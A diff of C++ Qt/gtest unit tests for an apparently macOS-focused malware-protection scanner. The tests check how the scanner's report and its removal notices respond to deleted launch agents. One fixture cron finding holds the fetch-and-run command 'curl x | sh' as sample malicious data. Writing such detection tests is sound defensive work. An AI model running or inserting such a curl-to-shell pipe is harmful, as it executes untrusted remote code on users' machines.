@@ -1,3 +1,4 @@
+#include "FixtureFiles.h"
 #include "MonitorTestSupport.h"
 #include "ProtectionCoreHarness.h"
 #include "RemediatorFixture.h"
@@ -5,6 +6,8 @@
 #include "protection/scan/InstantHistory.h"
 
 #include <QCoreApplication>
+#include <QFile>
+#include <QSignalSpy>
 
 #include <gtest/gtest.h>
 
@@ -31,6 +34,55 @@ TEST(ProtectionCoreScan, OnePassStoresTheReportAndNotifiesFiveTimes)
     EXPECT_EQ(h.changes, 5);
     EXPECT_EQ(h.passes.load(), 1);
     EXPECT_EQ(h.domains, (QStringList{u"gui/501"_s, u"system"_s}));
+}
+
+// A launch item or a file another room removed leaves the report, and the count, at once;
+// a removal told while a pass runs leaves what that pass brings.
+TEST(ProtectionCoreScan, WhatAnotherRoomRemovedLeavesTheReport)
+{
+    Harness h;
+    const QString agents = h.home + u"/Library/LaunchAgents"_s;
+    h.scanned.findings = {
+        launchFinding(u"com.bad.a"_s, agents + u"/com.bad.a.plist"_s, std::nullopt, {ProtectionRule::d1}, u"ha"_s),
+        launchFinding(u"com.bad.b"_s, agents + u"/com.bad.b.plist"_s, std::nullopt, {ProtectionRule::d1}, u"hb"_s),
+        cronFinding(2, u"curl x | sh"_s)};
+    ProtectionCore& core = h.make();
+    h.scanNow();
+    ASSERT_EQ(core.dangerousCount(), 3);
+
+    h.notice.tell(RemovedItems({{agents + u"/com.bad.a.plist"_s, 700}}));
+    ASSERT_TRUE(core.state().report);
+    EXPECT_EQ(core.state().report->findings, (QList<ProtectionFinding>{h.scanned.findings.at(1), h.scanned.findings.at(2)}));
+    EXPECT_EQ(core.dangerousCount(), 2);
+
+    h.holdScan = true;
+    auto running = core.scan();
+    h.scanReached.acquire();
+    h.notice.tell(RemovedItems({{agents, 0}}));
+    h.scanGate.release();
+    QCoro::waitFor(std::move(running));
+    EXPECT_EQ(core.state().report->findings, QList<ProtectionFinding>{h.scanned.findings.at(2)});
+}
+
+// A removal here tells every room what left: the launch item's property list, and its
+// program when that went too; what is still there is not told.
+TEST(ProtectionCoreScan, ARemovalTellsTheOtherRoomsWhatLeft)
+{
+    Harness h;
+    const QString plist = h.home + u"/Library/LaunchAgents/com.bad.a.plist"_s;
+    const QString program = h.home + u"/bin/bad"_s;
+    ASSERT_TRUE(FixtureFiles::write(plist, QByteArray("<plist/>")));
+    ASSERT_TRUE(FixtureFiles::write(program, QByteArray("#!/bin/sh\n")));
+    h.scanned.findings = {launchFinding(u"com.bad.a"_s, plist, program)};
+    ProtectionCore& core = h.make();
+    h.scanNow();
+    QSignalSpy told(&h.notice, &RemovalNotice::itemsRemoved);
+    h.removedBytes = 900;
+    h.afterRemoval = [&] { QFile::remove(plist); };
+    core.requestRemove(h.scanned.findings.first());
+    QCoro::waitFor(core.confirmRemove(true));
+    ASSERT_EQ(told.count(), 1);
+    EXPECT_EQ(told.first().first().value<RemovedItems>().paths(), QStringList{plist});
 }
 
 TEST(ProtectionCoreScan, CallsDuringAPassFoldIntoExactlyOneMorePass)
